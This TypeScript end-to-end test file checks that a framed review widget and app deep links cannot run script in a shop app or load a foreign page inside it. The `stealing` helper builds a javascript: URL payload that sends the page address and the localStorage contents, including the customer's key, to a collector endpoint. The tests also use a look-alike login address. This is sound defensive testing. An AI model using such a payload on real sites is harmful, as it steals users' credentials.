/*
 * Checks that neither a framed page of another site nor an app link can run script in the app or
 * load a foreign page inside it. The tests hand hostile addresses to the widget or to an app link,
 * let some time pass, and then read the review service's own request record, where a script that
 * ran or a page that loaded would have left a trace. The variable `app` is shared: `beforeEach`
 * replaces it, and the helpers read it at the moment they are called. `start` has to come before
 * `signIn`, which works from an app that is already loaded.
 */
import assert from 'node:assert/strict';
import { beforeEach, describe, it } from 'node:test';

import { HOST } from '../server/app';
import { loadSeed } from '../server/data';
import type { WidgetRequest } from '../server/reviewWidget';
import { WIDGET_PORT_OFFSET } from '../server/reviewWidget';
import {
  expectShownPage,
  expectVisible,
  tapInPage,
  WAIT_MS,
  type AppPage,
  openAppLink as openLinkToApp,
} from './support/browser';
import { APP_URL, E2E_PORT } from './support/config';
import { ANNA, signInFromDrawer } from './support/screens';
import { startShopAndBrowser } from './support/suite';

/*
 * The shop's reviews page embeds a widget of another site (the review service,
 * the shop's port + 2). A widget, an advert or a link to the app can say
 * anything; none of it may run as the app or show another site inside it.
 */

const TIMEOUT = { timeout: 90_000 };
// Long enough for a script or a load that should not happen to show up.
const QUIET_MS = 1500;
/**
 * The port is derived from the shop's, so a shop on 4000 with an offset of 2 puts the service on
 * 4002. A different port is a different origin to the browser.
 */
const WIDGET = `http://${HOST}:${E2E_PORT + WIDGET_PORT_OFFSET}`;
/**
 * The `!` only quiets the type checker; a seed without this user would fail later, where its key
 * is read.
 */
const anna = loadSeed().customers.find((customer) => customer.username === ANNA.user)!;

/** Script that, run as the app, sends the address of the page it runs in (and its key) away. */
const stealing = (from: string) =>
  `javascript://%0Atop.location.href='${WIDGET}/collect?from=${from}&page='+encodeURIComponent(location.href)+'&store='+encodeURIComponent(JSON.stringify(localStorage));//`;
/** A look-alike sign-in page on the widget's own site. */
const FAKE_LOGIN = `${WIDGET}/login/`;

const suite = startShopAndBrowser();
let app: AppPage;

/**
 * Drives the service through its `/__test/` routes. The JSON header goes out only together with a
 * body, and `T` is the caller's word, since the answer is not checked against it.
 */
async function widget<T>(method: 'GET' | 'POST', route: string, body?: unknown): Promise<T> {
  const answer = await fetch(`${WIDGET}/__test/${route}`, {
    method,
    headers: body === undefined ? {} : { 'Content-Type': 'application/json' },
    body: body === undefined ? undefined : JSON.stringify(body),
  });
  // A control call that failed quietly would leave old posts or records behind and make later
  // checks meaningless.
  assert.ok(answer.ok, `the review service answered ${answer.status} to ${route}`);
  return (await answer.json()) as T;
}
const widgetRequests = () => widget<WidgetRequest[]>('GET', 'requests');

// The profile is set before any test navigates, so the first page load already meets it.
beforeEach(async () => {
  await suite.shop.reset();
  await widget('POST', 'reset');
  await suite.shop.setProfile('web-pages');
  app = await suite.openApp();
});

/**
 * Frame locators are looked up anew at each use, so this one still works after the view has gone
 * to another page.
 */
const view = () => app.page.frameLocator('iframe');
const pageHeading = (name: string) => view().getByRole('heading', { name, exact: true, level: 1 });
const button = (name: string) => app.page.getByRole('button', { name, exact: true });
/**
 * An event that must not happen cannot be waited for, so the absence checks need a fixed pause
 * first.
 */
const quiet = () => app.page.waitForTimeout(QUIET_MS);

async function start() {
  await app.page.goto(APP_URL);
  await expectShownPage(app, pageHeading('Shop'), 'The home page of the shop');
}

/**
 * Ends on the store's home page, because the link tests expect its heading afterwards.
 */
async function signIn() {
  await signInFromDrawer(app, ANNA);
  await button('Menu').click();
  await app.page
    .locator('[data-testid^="menu-item-"]')
    .getByRole('button', { name: 'Shop Home', exact: true })
    .click();
  // The attribute is read from the page inside the frame, which shows that the store page knows
  // the customer too, not just the app around it.
  await expectVisible(
    app,
    view().locator('body[data-velmora-customer="Anna"]'),
    'The signed-in home page',
  );
}

const openAppLink = (pageUrl: string) => openLinkToApp(app, pageUrl);

/** Nothing the service received carries the customer's key or secret, and no script reported back. */
async function assertNothingLeaked() {
  // Turning the whole record into text finds the key in whichever field it was received.
  const received = await widgetRequests();
  const text = JSON.stringify(received);
  assert.ok(!text.includes(anna.consumer_key), 'the key never reached the review service');
  assert.ok(!text.includes(anna.consumer_secret), 'the secret never reached the review service');
  // Comparing with an empty list, not a count, prints the offending requests on failure. A script
  // from `stealing('link')` that ran would show up here as `/collect` with `from=link`.
  assert.deepEqual(
    received.filter((request) => request.path === '/collect'),
    [],
    'no script ran as the app',
  );
}

describe('a store page with a frame of another site', () => {
  it(
    'ignores the script address and the outside address the frame posts to the app',
    TIMEOUT,
    async () => {
      // The texts are stored before the reviews page opens, so they are ready when the widget
      // loads and posts.
      await widget('POST', 'posts', { posts: [stealing('message'), FAKE_LOGIN] });
      await start();
      await signIn();
      // Taken after signing in, so that the navigation of the sign-in does not count as a change.
      const appAddress = app.page.url();
      await tapInPage(
        app,
        view().getByRole('link', { name: 'Customer reviews', exact: true }),
        'The reviews link',
      );
      await expectShownPage(app, pageHeading('Customer reviews'), 'The reviews page');
      // A frame within a frame: `view()` is the store page, and the widget sits in an iframe of
      // that page.
      const widgetFrame = view().frameLocator('iframe');
      await expectVisible(
        app,
        widgetFrame.getByText('Verified reviews by Skein Reviews', { exact: true }),
        'The review widget in its frame',
      );
      // Guards against an empty success: if the page had been loaded without the key, the leak
      // check would pass with nothing at stake. With no load at all, `reviewLoads[0]` is undefined
      // and this fails as well.
      const reviewLoads = (await suite.shop.requests()).filter((r) => r.path === '/reviews/');
      assert.equal(
        reviewLoads[0]?.query.consumer_key,
        anna.consumer_key,
        'the page has the key to lose',
      );
      // The pause may start only once the texts are known to be posted; otherwise the checks below
      // could pass before anything was tried.
      await waitForPosted();
      await quiet();

      await assertNothingLeaked();
      // A load in the app, in the view or in a new tab would all reach the service, so one look at
      // its record covers them.
      assert.deepEqual(
        (await widgetRequests()).filter((request) => request.path === '/login/'),
        [],
        'the look-alike page was loaded nowhere',
      );
      assert.equal(app.page.url(), appAddress, 'the app stays where it was');
      assert.equal(app.context.pages().length, 1, 'no tab was opened');
      await expectShownPage(app, pageHeading('Customer reviews'), 'The reviews page, still');
    },
  );
});

/** Waits until the widget has posted its texts to the app. */
async function waitForPosted() {
  // Polls the service's record every 100 ms up to the deadline, since the posting itself happens
  // out of the test's sight.
  const until = Date.now() + WAIT_MS;
  while (Date.now() < until) {
    if ((await widgetRequests()).some((request) => request.path === '/__test/posted')) return;
    await app.page.waitForTimeout(100);
  }
  assert.fail('the review widget never posted to the app');
}

describe('an app link', () => {
  for (const who of ['a fresh visitor', 'a signed-in customer'] as const) {
    it(`with a script address does nothing for ${who}`, TIMEOUT, async () => {
      await start();
      if (who === 'a signed-in customer') await signIn();
      const appAddress = app.page.url();
      await openAppLink(stealing('link'));
      await quiet();
      await assertNothingLeaked();
      // The part after `#` is left out, so `/#a` and `/` count as the same place; only a real
      // departure fails.
      assert.equal(
        app.page.url().split('#')[0],
        appAddress.split('#')[0],
        'the app stays where it was',
      );
      assert.equal(app.context.pages().length, 1, 'no tab was opened');
      await expectShownPage(app, pageHeading('Shop'), 'The home page, still');
    });
  }

  it("with another site's address opens it in a new tab, never in the app", TIMEOUT, async () => {
    await start();
    // The wait for the tab is set up before the link is opened, so a tab that opens at once is not
    // missed.
    const [tab] = await Promise.all([
      app.context.waitForEvent('page', { timeout: WAIT_MS }),
      openAppLink(FAKE_LOGIN),
    ]);
    // A new tab may begin as about:blank, so its final address is awaited before the page is
    // questioned.
    await tab.waitForURL(FAKE_LOGIN, { timeout: WAIT_MS });
    assert.equal(
      await tab.evaluate(() => window.opener),
      null,
      'the tab has no way back into the app',
    );
    await quiet();
    // One request belongs to the tab. A second would mean that the view had loaded the page too.
    assert.equal(
      (await widgetRequests()).filter((request) => request.path === '/login/').length,
      1,
      'only the tab asked for it, not the view',
    );
    assert.equal(app.context.pages().length, 2, 'one link, one tab');
    await expectShownPage(app, pageHeading('Shop'), 'The home page, still');
    await assertNothingLeaked();
  });
});
